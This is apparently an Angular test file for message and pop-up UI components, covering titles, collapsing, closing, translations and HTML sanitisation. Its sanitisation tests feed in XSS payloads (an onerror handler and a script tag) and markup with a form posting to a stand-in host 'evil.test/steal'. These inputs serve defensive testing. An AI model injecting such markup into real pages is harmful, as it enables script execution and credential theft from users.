import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { provideNoopAnimations } from '@angular/platform-browser/animations';
import { provideTranslateTesting } from '@lumivane/base-multi-language-common/testing';
import { BehaviorSubject } from 'rxjs';
import { MessageComponent } from './message-component';
import { MessageIconController } from './message-icon-controller';
import { MessagePopUpComponent } from './message-pop-up-component';
import { SizedMessagePopUpComponent } from './sized-message-pop-up-component';

@Component({
  selector: 'test-message-host',
  imports: [MessageComponent],
  template: `<ko-ui-message
    [title]="title"
    [text]="text"
    [type]="type"
    [isCollapsable]="collapsable"
    [isClosable]="true"
    [isOpen$]="open$"
    ><button alert-aside type="button">Act</button></ko-ui-message
  >`,
})
class MessageHost {
  title: string | string[] = ['First', '', 'Second'];
  text = 'Body <img src="x" onerror="alert(1)"><script>alert(2)</script>';
  type = 'custom';
  collapsable = true;
  open$: BehaviorSubject<boolean> | null = new BehaviorSubject(true);
}

/** Server markup that posts, restyles or loads from another host. */
const HOSTILE_MARKUP =
  'Ошибка <form action="http://evil.test/steal"><input name="p"><button>Send</button></form>' +
  '<style>body { display: none }</style><img src="http://evil.test/p.png">';

/** What of that is still drawn. */
const activeParts = (root: Element) =>
  [...root.querySelectorAll('form, input, button, style, img')].map((node) => node.localName);

beforeEach(() =>
  TestBed.configureTestingModule({
    providers: [
      provideNoopAnimations(),
      provideTranslateTesting({
        ru: { HINT: { TEXT: 'Длина {{max}}' }, A11Y: { CLOSE_MESSAGE: 'Закрыть сообщение' } },
      }),
    ],
  }),
);

function message(setUp: (host: MessageHost) => void = () => undefined) {
  const fixture = TestBed.createComponent(MessageHost);
  setUp(fixture.componentInstance);
  fixture.detectChanges();
  const root = fixture.nativeElement as HTMLElement;
  const instance = fixture.debugElement.children[0].componentInstance as MessageComponent;
  return { fixture, root, instance, box: root.querySelector('.message') as HTMLElement | null };
}

describe('ko-ui-message', () => {
  it('shows the non-empty titles in order and the sanitised text, with classes from the type', () => {
    const { root, box } = message();
    const titles = [...root.querySelectorAll('.message__title')].map((t) => t.textContent);
    expect(titles).toEqual(['First', 'Second']);
    expect(box?.classList).toContain('message_custom');
    const text = root.querySelector('.message__text') as HTMLElement;
    expect(text.innerHTML).not.toContain('onerror');
    expect(text.innerHTML).not.toContain('script');
    expect(text.textContent).toContain('Body');
  });

  it('keeps no form, style or foreign image of server texts in the titles and the text', () => {
    const { root } = message((host) => {
      host.title = [HOSTILE_MARKUP];
      host.text = HOSTILE_MARKUP;
    });
    const content = root.querySelector('.message__content')!;
    expect(activeParts(content)).toEqual([]);
    expect(content.querySelector('.message__text')?.textContent).toBe('Ошибка Send');
  });

  it.each([
    ['nothing for an empty title and text', '', '', false],
    ['the box for a list of empty titles', ['', ''], '', true],
  ])('draws %s', (_name, title, text, drawn) => {
    const { box } = message((host) => {
      host.title = title;
      host.text = text;
    });
    expect(!!box).toBe(drawn);
  });

  it('opens on a click, stays open on clicks without arrow focus, and ignores the aside', () => {
    const { fixture, root, instance, box } = message();
    (root.querySelector('[alert-aside]') as HTMLElement).click();
    expect(instance.isCollapsed).toBe(true);
    box?.click();
    expect(instance.isCollapsed).toBe(false);
    box?.click();
    expect(instance.isCollapsed).toBe(false);
    instance.focusChange(true);
    box?.click();
    expect(instance.isCollapsed).toBe(true);
    fixture.detectChanges();
    expect(instance.animationStatus).toBe('on');
  });

  it('writes false into the owner stream on close, and a message without one stays', () => {
    const { root, fixture } = message();
    const close = root.querySelector('button.message__close-icon') as HTMLElement;
    expect(close.getAttribute('aria-label')).toBe('Закрыть сообщение');
    close.click();
    expect(fixture.componentInstance.open$?.value).toBe(false);
    const bare = message((host) => (host.open$ = null));
    (bare.root.querySelector('.message__close-icon') as HTMLElement).click();
    expect(bare.box?.isConnected).toBe(true);
  });

  it('shows no arrow and no animation state when not collapsable', () => {
    const { root, instance } = message((host) => (host.collapsable = false));
    expect(root.querySelector('.message__collapsable-icon')).toBeNull();
    expect(instance.animationStatus).toBeNull();
  });
});

@Component({
  selector: 'test-pop-up-host',
  imports: [MessagePopUpComponent],
  template: `<ko-ui-message-pop-up
    [controller]="controller"
    [title]="title"
    [text]="text"
    [data]="{ max: 5 }"
    type="error"
    position="bottom-left"
  />`,
})
class PopUpHost {
  controller = new MessageIconController();
  title: string[] = ['Ошибка', '', '<b>Второй</b>'];
  text = 'HINT.TEXT';
}

@Component({
  selector: 'test-sized-pop-up-host',
  imports: [SizedMessagePopUpComponent],
  template: `<ko-ui-message-pop-up [controller]="controller" text="plain" size="auto" />`,
})
class SizedHost {
  controller = new MessageIconController();
}

describe('ko-ui-message-pop-up', () => {
  function popUp(setUp: (host: PopUpHost) => void = () => undefined) {
    const fixture = TestBed.createComponent(PopUpHost);
    setUp(fixture.componentInstance);
    fixture.detectChanges();
    const root = fixture.nativeElement as HTMLElement;
    const render = () => {
      fixture.detectChanges();
      return root.querySelector('.message-pop-up') as HTMLElement | null;
    };
    return { controller: fixture.componentInstance.controller, render };
  }

  it('shows by hover, translates the text with the data and hides the empty title', () => {
    const { controller, render } = popUp();
    expect(render()).toBeNull();
    controller.iconHover(true);
    const box = render();
    expect(box?.className).toContain('message-pop-up_bottom-left');
    expect(box?.classList).toContain('is-error');
    expect(box?.querySelector('.message-pop-up__text')?.textContent).toBe('Длина 5');
    const titles = box?.querySelectorAll('.message-pop-up__title') ?? [];
    expect([...titles].map((t) => t.classList.contains('without-title'))).toEqual([
      false,
      true,
      false,
    ]);
    expect(titles[2]?.querySelector('b')?.textContent).toBe('Второй');
    expect(box?.querySelector('.message-pop-up__close-icon')).toBeNull();
  });

  it('shows the close icon while pinned, and the close icon unpins and hides', () => {
    const { controller, render } = popUp();
    controller.iconClick();
    const close = render()?.querySelector('button.message-pop-up__close-icon') as HTMLElement;
    expect(close.getAttribute('aria-label')).toBe('Закрыть сообщение');
    close.click();
    expect(controller.isFixed).toBe(false);
    expect(render()).toBeNull();
  });

  it('keeps no form, style or foreign image of server texts', () => {
    const { controller, render } = popUp((host) => {
      host.title = [HOSTILE_MARKUP];
      host.text = HOSTILE_MARKUP;
    });
    controller.iconHover(true);
    const box = render()!;
    expect(activeParts(box.querySelector('.message-pop-up__scroll-container')!)).toEqual([]);
    expect(activeParts(box.querySelector('.message-pop-up__title')!)).toEqual([]);
  });

  it('draws nothing without titles and text, even while pinned', () => {
    const { controller, render } = popUp((host) => {
      host.title = [];
      host.text = '';
    });
    controller.iconClick();
    expect(render()).toBeNull();
  });

  it('gives the browser variant its size class', () => {
    const fixture = TestBed.createComponent(SizedHost);
    fixture.componentInstance.controller.iconHover(true);
    fixture.detectChanges();
    const box = (fixture.nativeElement as HTMLElement).querySelector('.message-pop-up');
    expect(box?.classList).toContain('message-pop-up_auto');
    expect(box?.classList).toContain('message-pop-up_top-right');
  });
});
